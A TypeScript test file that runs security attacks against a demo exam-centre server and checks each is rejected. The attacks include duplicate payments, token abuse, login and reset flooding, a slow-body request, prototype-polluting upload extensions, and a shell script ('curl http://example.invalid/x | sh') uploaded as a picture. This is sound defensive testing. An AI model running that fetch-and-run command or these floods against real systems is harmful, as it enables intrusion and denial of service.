/**
 * Attacks on the demo centre, each with the answers it must get: the server tests run them one by
 * one, `npm run bench` counts the ones that got through. Each runs against a fresh centre with a
 * hand-moved clock.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { DEFAULT_DEMO_PASSWORD, DEMO_EXAMINERS } from '../src/demo_data';
import type { Limits } from '../src/limits';
import { startCentre, type Answer, type TestCentre } from './helpers';

type Desk = { centre: TestCentre; token: string };

export type Attack = {
  name: string;
  /** Limits other than the defaults, to keep the attack short. */
  limits?: Partial<Limits>;
  control?: boolean;
  /** Serves a small web build of a page and a script, as the app's is served. */
  web?: boolean;
  /** Sends the attack; the statuses of its requests in order. */
  send: (desk: Desk) => Promise<number[]>;
  answers: number[];
  /** Payment rows of person 7001 afterwards (the booked student in session 101). */
  paymentRows?: number;
};

const PERSON = 7001;
const OWED = 1250.5;
const HOUR_S = 3600;

const times = (n: number, status: number) => Array.from({ length: n }, () => status);

const pay = (desk: Desk, args: Record<string, unknown> = {}) =>
  desk.centre.call(
    'POST',
    '/Session/pay',
    { SessionId: 101, TipoPagamento: 2, IDPersona: PERSON, ImportoPgato: OWED, ...args },
    desk.token,
  );

const signIn = (desk: Desk, Email: string, Pw: string) =>
  desk.centre.call('POST', '/Login/examiner', { ClientIP: '10.0.0.8', Email, Pw });

const whoAmI = async (desk: Desk, token: string) =>
  (await desk.centre.call('GET', '/User/anagrafica', {}, token)).status;

const reset = (desk: Desk, form: string) =>
  desk.centre.raw('POST', '/apiv2', form, { 'content-type': 'application/x-www-form-urlencoded' });

const upload = (desk: Desk, bytes: Buffer | string, Ext: string) =>
  desk.centre.call(
    'POST',
    '/Modul/inserterrorpicture',
    { base64String: Buffer.from(bytes).toString('base64'), Ext },
    desk.token,
  );

const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(596, 7)]);

/**
 * The answer's status when it carries the headers that keep a browser from reading it as
 * something else (and, for a page, from framing it or telling other sites where it was), 0 when
 * it does not.
 */
function guardedStatus(answer: Answer, kind: 'picture' | 'page'): number {
  const header = (name: string) => String(answer.headers[name] ?? '');
  const policy = header('content-security-policy');
  const guarded =
    header('x-content-type-options') === 'nosniff' &&
    (kind === 'picture'
      ? /(^|;)\s*default-src 'none'\s*(;|$)/.test(policy)
      : header('referrer-policy') !== '' &&
        (/frame-ancestors 'none'/.test(policy) || header('x-frame-options') === 'DENY'));
  return guarded ? answer.status : 0;
}

async function inSequence(steps: (() => Promise<number>)[]): Promise<number[]> {
  const statuses: number[] = [];
  for (const step of steps) statuses.push(await step());
  return statuses;
}

/** Sends a body one byte a second; the status the server answers with, 0 if it never does. */
function slowBody(centre: TestCentre, giveUpMs: number): Promise<number> {
  return new Promise((resolve) => {
    const { hostname, port } = new URL(centre.url);
    const socket = connect(Number(port), hostname);
    const body = JSON.stringify({ Email: DEMO_EXAMINERS[0].email, Pw: 'x' });
    let answer = '';
    let sent = 0;
    const drip = setInterval(() => {
      if (sent < body.length && !socket.destroyed) socket.write(body[sent++]);
    }, 1000);
    const finish = () => {
      clearInterval(drip);
      clearTimeout(giveUp);
      socket.destroy();
      resolve(Number(/^HTTP\/1\.1 (\d{3})/.exec(answer)?.[1] ?? 0));
    };
    const giveUp = setTimeout(finish, giveUpMs);
    socket.on('data', (d: Buffer) => (answer += d.toString('latin1')));
    socket.on('error', () => undefined);
    socket.on('close', finish);
    socket.write(
      'POST /apiv2/Login/examiner HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n' +
        `Content-Length: ${body.length}\r\n\r\n`,
    );
  });
}

export const ATTACKS: Attack[] = [
  // Payments
  {
    name: 'the same payment sent twice',
    send: (desk) =>
      inSequence([async () => (await pay(desk)).status, async () => (await pay(desk)).status]),
    answers: [200, 409],
    paymentRows: 1,
  },
  {
    name: 'five payments at once',
    send: async (desk) =>
      (await Promise.all(times(5, 0).map(() => pay(desk)))).map((r) => r.status).sort(),
    answers: [200, 409, 409, 409, 409],
    paymentRows: 1,
  },
  {
    name: 'a payment for a person with nothing left to pay',
    send: async (desk) => [(await pay(desk, { SessionId: 102, IDPersona: 7003 })).status],
    answers: [409],
    paymentRows: 0,
  },
  {
    name: 'a payment whose arguments ride in the query string',
    send: async (desk) => {
      const query = `SessionId=101&TipoPagamento=2&IDPersona=${PERSON}&ImportoPgato=${OWED}`;
      const headers = { 'content-type': 'application/json', token: desk.token };
      const inQuery = await desk.centre.raw('POST', `/apiv2/Session/pay?${query}`, '{}', headers);
      // The body names the payment and the query fills in the amount.
      const mixed = await desk.centre.raw(
        'POST',
        `/apiv2/Session/pay?ImportoPgato=${OWED}`,
        JSON.stringify({ SessionId: 101, TipoPagamento: 2, IDPersona: PERSON }),
        headers,
      );
      return [inQuery.status, mixed.status];
    },
    answers: [400, 400],
    paymentRows: 0,
  },
  ...[1e300, OWED + 0.01, 0, -0.01].map((amount) => ({
    name: `a payment of ${amount} for ${OWED} owed`,
    send: async (desk: Desk) => [(await pay(desk, { ImportoPgato: amount })).status],
    answers: [400],
    paymentRows: 0,
  })),

  // Tokens
  {
    name: 'an old token after a password change',
    send: async (desk) => {
      const old = await desk.centre.login();
      const change = await desk.centre.call(
        'POST',
        '/User/password',
        { Password: 'hangar-3-secret' },
        desk.token,
      );
      return [change.status, await whoAmI(desk, old), await whoAmI(desk, desk.token)];
    },
    answers: [200, 402, 200],
  },
  {
    name: 'a token kept past its lifetime',
    send: async (desk) => {
      desk.centre.clock.advance(12 * HOUR_S - 1);
      const before = await whoAmI(desk, desk.token);
      desk.centre.clock.advance(1);
      return [before, await whoAmI(desk, desk.token)];
    },
    answers: [200, 402],
  },
  {
    name: 'a pile of sign-ins of one examiner',
    send: async (desk) => {
      const later = [];
      for (let i = 0; i < 5; i++) later.push(await desk.centre.login());
      return [
        await whoAmI(desk, desk.token),
        ...(await Promise.all(later.map((t) => whoAmI(desk, t)))),
      ];
    },
    answers: [402, 200, 200, 200, 200, 200],
  },

  // Pictures
  {
    name: 'an identity picture fetched by a name made from the student id',
    send: async (desk) => {
      const real = (
        await desk.centre.call('POST', '/Attach/bystudentid', { StudentId: 508 }, desk.token)
      ).json as { nomeFile: string }[];
      const guessed = await desk.centre.raw('GET', '/upl/id-508-card.png');
      const served = await desk.centre.raw('GET', `/upl/${real[1].nomeFile}`);
      return [
        guessed.status,
        served.status,
        /^[0-9a-f]{32}\.png$/.test(real[1].nomeFile) ? 200 : 500,
      ];
    },
    answers: [404, 200, 200],
  },
  {
    name: "the pictures of a student of none of the examiner's sessions",
    send: async (desk) => {
      const list = (StudentId: number, token = desk.token) =>
        desk.centre.call('POST', '/Attach/bystudentid', { StudentId }, token);
      const other = await desk.centre.login(DEMO_EXAMINERS[1].email);
      const before = (await list(502)).status;
      // Scanning the student's QR code at the desk is what makes a walk-in the examiner's student.
      await desk.centre.call(
        'POST',
        '/Student/bytoken',
        { StudentToken: 'STUDENT-NOBOOK-2C9E' },
        desk.token,
      );
      return [
        before,
        (await list(502)).status,
        (await list(502, other)).status,
        (await list(99999)).status,
      ];
    },
    answers: [403, 200, 403, 403],
  },

  // Resets and sign-ins
  {
    name: '200 password resets for one address',
    send: async (desk) => {
      const statuses = [];
      for (let i = 0; i < 200; i++) {
        statuses.push(
          (await reset(desk, 'cmd=PW_RESET&lang=en&email=examiner%40tavrin.demo')).status,
        );
      }
      return statuses;
    },
    answers: [...times(3, 200), ...times(197, 429)],
  },
  {
    name: 'password resets for many addresses from one client',
    send: async (desk) => {
      const statuses = [];
      for (let i = 0; i < 30; i++) {
        statuses.push(
          (await reset(desk, `cmd=PW_RESET&lang=en&email=user${i}%40tavrin.demo`)).status,
        );
      }
      return statuses;
    },
    answers: [...times(10, 200), ...times(20, 429)],
  },
  {
    name: 'a password reset with a 100 KB "lang"',
    send: async (desk) => [
      (await reset(desk, `cmd=PW_RESET&lang=${'e'.repeat(100_000)}&email=examiner%40tavrin.demo`))
        .status,
    ],
    answers: [400],
  },
  ...[DEMO_EXAMINERS[0].email, 'nobody@tavrin.demo'].map((email) => ({
    name: `30 wrong passwords, then the right one, for ${email}`,
    send: async (desk: Desk) => {
      const statuses = [];
      for (let i = 0; i < 30; i++) {
        const answer = await signIn(desk, email, `guess-${i}`);
        statuses.push(answer.json && 'idUser' in (answer.json as object) ? 201 : answer.status);
      }
      statuses.push((await signIn(desk, email, DEFAULT_DEMO_PASSWORD)).status);
      return statuses;
    },
    answers: [...times(5, 200), ...times(26, 429)],
  })),
  {
    name: '30 wrong passwords at once',
    send: async (desk) =>
      (
        await Promise.all(
          times(30, 0).map((_, i) => signIn(desk, DEMO_EXAMINERS[0].email, `guess-${i}`)),
        )
      )
        .map((r) => r.status)
        .sort(),
    answers: [...times(5, 200), ...times(25, 429)],
  },
  {
    name: 'a request body sent one byte a second',
    limits: { requestTimeoutSeconds: 2 },
    send: async (desk) => [await slowBody(desk.centre, 8000)],
    answers: [408],
  },

  // Uploads
  ...['constructor', '__proto__', 'toString', '.hasOwnProperty', 'exe'].map((Ext) => ({
    name: `an upload with "Ext" ${Ext}`,
    send: async (desk: Desk) => [(await upload(desk, JPEG, Ext)).status],
    answers: [400],
  })),
  {
    name: 'a shell script sent as a JPEG, a PNG and a HEIC picture',
    send: async (desk) => {
      const script = '#!/bin/sh\ncurl http://example.invalid/x | sh\n';
      return Promise.all(
        ['.jpg', '.png', '.heic'].map(async (ext) => (await upload(desk, script, ext)).status),
      );
    },
    answers: [400, 400, 400],
  },
  {
    name: "pictures past one examiner's daily limit",
    limits: { uploadBytesPerDay: 1000 },
    send: async (desk) => {
      const first = (await upload(desk, JPEG, '.jpg')).status;
      const second = (await upload(desk, JPEG, '.jpg')).status;
      desk.centre.clock.advance(24 * HOUR_S);
      desk.token = await desk.centre.login();
      return [first, second, (await upload(desk, JPEG, '.jpg')).status];
    },
    answers: [200, 413, 200],
  },
  {
    name: 'a picture no report refers to, named in a report an hour later',
    send: async (desk) => {
      const report = (NomeImmagine: unknown) =>
        desk.centre.call(
          'POST',
          '/Modul/setquestionerror',
          { Descrizione: 'Question 4', IdModulo: 5, NomeImmagine },
          desk.token,
        );
      const kept = await upload(desk, JPEG, '.jpg');
      const orphan = await upload(desk, JPEG, '.jpg');
      const keptReport = await report(kept.json);
      desk.centre.clock.advance(HOUR_S);
      await upload(desk, JPEG, '.jpg');
      const files = desk.centre.app.centre.db
        .prepare('SELECT name FROM files WHERE name = ? OR name = ?')
        .all(kept.json, orphan.json);
      return [
        keptReport.status,
        (await report(orphan.json)).status,
        files.length === 1 ? 200 : 500,
      ];
    },
    answers: [200, 400, 200],
  },

  {
    name: "another examiner's picture named in a report",
    send: async (desk) => {
      const other = await desk.centre.login(DEMO_EXAMINERS[1].email);
      const report = (NomeImmagine: unknown, token: string) =>
        desk.centre.call(
          'POST',
          '/Modul/setquestionerror',
          { Descrizione: 'Question 9', IdModulo: 5, NomeImmagine },
          token,
        );
      const mine = await upload(desk, JPEG, '.jpg');
      return [
        mine.status,
        (await report(mine.json, other)).status,
        (await report(`qerr-${'0'.repeat(8)}-0000-4000-8000-${'0'.repeat(12)}.jpg`, other)).status,
        (await report(mine.json, desk.token)).status,
      ];
    },
    answers: [200, 400, 400, 200],
  },
  {
    name: 'pictures served without the headers that forbid sniffing',
    send: async (desk) => {
      const list = (
        await desk.centre.call('POST', '/Attach/bystudentid', { StudentId: 501 }, desk.token)
      ).json as { nomeFile: string }[];
      return [
        guardedStatus(await desk.centre.raw('GET', `/upl/${list[0].nomeFile}`), 'picture'),
        guardedStatus(await desk.centre.raw('GET', '/upl/no-such-picture.png'), 'picture'),
        guardedStatus(await desk.centre.raw('GET', '/upl/'), 'picture'),
      ];
    },
    answers: [200, 404, 404],
  },
  {
    name: 'web pages served without the headers that forbid sniffing and framing',
    web: true,
    send: async (desk) =>
      Promise.all(
        ['/', '/index.html', '/app.js', '/login', '/demo/students'].map(async (url) =>
          guardedStatus(await desk.centre.raw('GET', url), 'page'),
        ),
      ),
    answers: [200, 200, 200, 200, 200],
  },

  // Passwords
  {
    name: 'eight spaces as the new password',
    send: async (desk) => {
      const change = await desk.centre.call(
        'POST',
        '/User/password',
        { Password: ' '.repeat(8) },
        desk.token,
      );
      const spaces = await signIn(desk, DEMO_EXAMINERS[0].email, ' '.repeat(8));
      return [change.status, 'idUser' in (spaces.json as object) ? 201 : spaces.status];
    },
    answers: [400, 200],
  },

  // The test recorder
  {
    name: 'deeply nested JSON with the test controls on',
    control: true,
    send: async (desk) => {
      const deep = await desk.centre.raw(
        'POST',
        '/apiv2/Session/pay',
        `${'{"a":'.repeat(150_000)}1${'}'.repeat(150_000)}`,
        { 'content-type': 'application/json', token: desk.token },
      );
      const list = await desk.centre.raw(
        'POST',
        '/apiv2/Session/pay',
        `${'['.repeat(400_000)}${']'.repeat(400_000)}`,
        {
          'content-type': 'application/json',
          token: desk.token,
        },
      );
      const seen = await desk.centre.raw('GET', '/demo/control/requests');
      return [deep.status, list.status, seen.status, seen.text.length < 100_000 ? 200 : 500];
    },
    answers: [400, 400, 200, 200],
  },
];

/** What an attack got, and whether that is what it must get. */
export type Outcome = { attack: Attack; answers: number[]; paymentRows?: number; held: boolean };

/** A web build of one page and one script. */
function smallWebBuild(): string {
  const dir = mkdtempSync(path.join(tmpdir(), 'centre-web-'));
  writeFileSync(path.join(dir, 'index.html'), '<!doctype html><script src="/app.js"></script>');
  writeFileSync(path.join(dir, 'app.js'), 'document.title = "app";');
  return dir;
}

export async function runAttack(attack: Attack): Promise<Outcome> {
  const webDir = attack.web ? smallWebBuild() : null;
  const centre = await startCentre({ limits: attack.limits, control: attack.control, webDir });
  try {
    const token = await centre.login();
    let answers: number[];
    try {
      answers = await attack.send({ centre, token });
    } catch {
      answers = [];
    }
    const paymentRows =
      attack.paymentRows === undefined
        ? undefined
        : (
            centre.app.centre.db
              .prepare('SELECT COUNT(*) AS n FROM payments WHERE person_id = ?')
              .get(PERSON) as { n: number }
          ).n;
    const held =
      JSON.stringify(answers) === JSON.stringify(attack.answers) &&
      paymentRows === attack.paymentRows;
    return { attack, answers, paymentRows, held };
  } finally {
    await centre.close();
    if (webDir) rmSync(webDir, { recursive: true, force: true });
  }
}
